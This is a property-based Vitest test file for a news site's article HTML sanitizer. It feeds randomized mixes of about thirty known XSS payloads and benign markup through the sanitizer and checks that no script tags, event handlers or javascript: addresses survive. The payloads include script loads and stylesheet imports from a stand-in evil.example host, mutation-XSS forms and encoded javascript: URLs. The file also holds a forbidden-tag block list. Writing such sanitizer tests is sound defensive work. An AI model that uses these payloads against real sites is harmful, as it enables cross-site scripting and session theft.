// @vitest-environment jsdom
import fc from 'fast-check'
import { describe, expect, it } from 'vitest'
import { articleHtml } from '@/pages/index/detail/article-html'

/** Known injection forms, as filter-evasion lists collect them. */
const injections = [
  '<script>window.hacked=1</script>',
  '<ScRiPt src="https://evil.example/x.js"></ScRiPt>',
  '<img src=x onerror="window.hacked=1">',
  '<img src="x" ONERROR=window.hacked=1>',
  '<img/src="x"/onerror=window.hacked=1>',
  '<svg><script>window.hacked=1</script></svg>',
  '<svg onload=window.hacked=1>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.hacked=1></style></mglyph></table></mtext></math>',
  '<iframe src="javascript:window.hacked=1"></iframe>',
  '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>',
  '<object data="javascript:window.hacked=1"></object>',
  '<embed src="javascript:window.hacked=1">',
  '<a href="javascript:window.hacked=1">x</a>',
  '<a href="JaVaScRiPt:window.hacked=1">x</a>',
  '<a href="&#106;avascript:window.hacked=1">x</a>',
  '<a href=" &#x09;javascript:window.hacked=1">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>window.hacked=1</script>">x</a>',
  '<form action="javascript:window.hacked=1"><button>x</button></form>',
  '<input autofocus onfocus=window.hacked=1>',
  '<details open ontoggle=window.hacked=1>',
  '<body onload=window.hacked=1>',
  '<style>@import "https://evil.example/x.css";</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=javascript:window.hacked=1">',
  '<base href="https://evil.example/">',
  '<div style="background:url(javascript:window.hacked=1)" onmouseover="window.hacked=1">x</div>',
  '<p title="</p><script>window.hacked=1</script>">x</p>',
  '<!--<img src="--><img src=x onerror=window.hacked=1//">',
  '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>"></noscript>',
  '<template><script>window.hacked=1</script></template>',
  '<video><source onerror="window.hacked=1"></video>',
]
/**
 * Ordinary content placed among the injections, so that they are also met between healthy
 * siblings. Whether it survives is not checked here.
 */
const benign = [
  '<p>岚峰新闻</p>',
  '<strong>安全生产</strong>',
  '<img src="/uploads/a.png" alt="图">',
  '文字',
  '<table><tr><td>1</td></tr></table>',
]
/**
 * `%` marks where a part goes. Tables and lists matter because the HTML parser moves or closes
 * elements differently inside them.
 */
const wrappers = [
  '<div>%</div>',
  '<p>%</p>',
  '<table><tr><td>%</td></tr></table>',
  '<ul><li>%</li></ul>',
  '%',
  '<span title="a">%</span>',
]

/**
 * Draws one to six parts, then exactly as many wrappers, so that `around[index]` exists for each
 * part. The parts '文字' and '<p>岚峰新闻</p>' with the wrappers '<p>%</p>' and '%' give
 * '<p>文字</p><p>岚峰新闻</p>'.
 */
const article = fc
  .array(fc.oneof(fc.constantFrom(...injections), fc.constantFrom(...benign)), { minLength: 1, maxLength: 6 })
  .chain((parts) =>
    fc
      .array(fc.constantFrom(...wrappers), { minLength: parts.length, maxLength: parts.length })
      .map((around) => parts.map((part, index) => around[index].replace('%', part)).join('')),
  )

const forbiddenTags =
  'script, iframe, object, embed, form, input, svg, math, style, link, meta, base, template, noscript, details, body, video, source'
/**
 * The last alternative accepts a value without a colon, such as the relative address `x`.
 * `javascript:window.hacked=1` has a colon and matches none of the others, and `data:` passes only
 * for images.
 */
const allowedSchemes = /^(https?:|mailto:|tel:|data:image\/|\/|\.|#|[^:]*$)/i

describe('article HTML', () => {
  it('renders any mix of known injection forms without scripts, handlers or script addresses', () => {
    fc.assert(
      fc.property(article, (html) => {
        const host = document.createElement('div')
        // Parsing the output and checking the resulting tree finds elements that take shape only
        // when the parser rebuilds the markup, which a search of the text could miss.
        host.innerHTML = articleHtml(html)
        expect(host.querySelectorAll(forbiddenTags)).toHaveLength(0)
        for (const element of host.querySelectorAll('*')) {
          for (const { name, value } of element.attributes) {
            expect(name).not.toMatch(/^on/i)
            // Trimmed first because browsers ignore white space around an address, so a leading
            // space must not affect the verdict.
            if (name === 'href' || name === 'src') expect(value.trim()).toMatch(allowedSchemes)
          }
        }
      }),
      { numRuns: 300 },
    )
  })
})
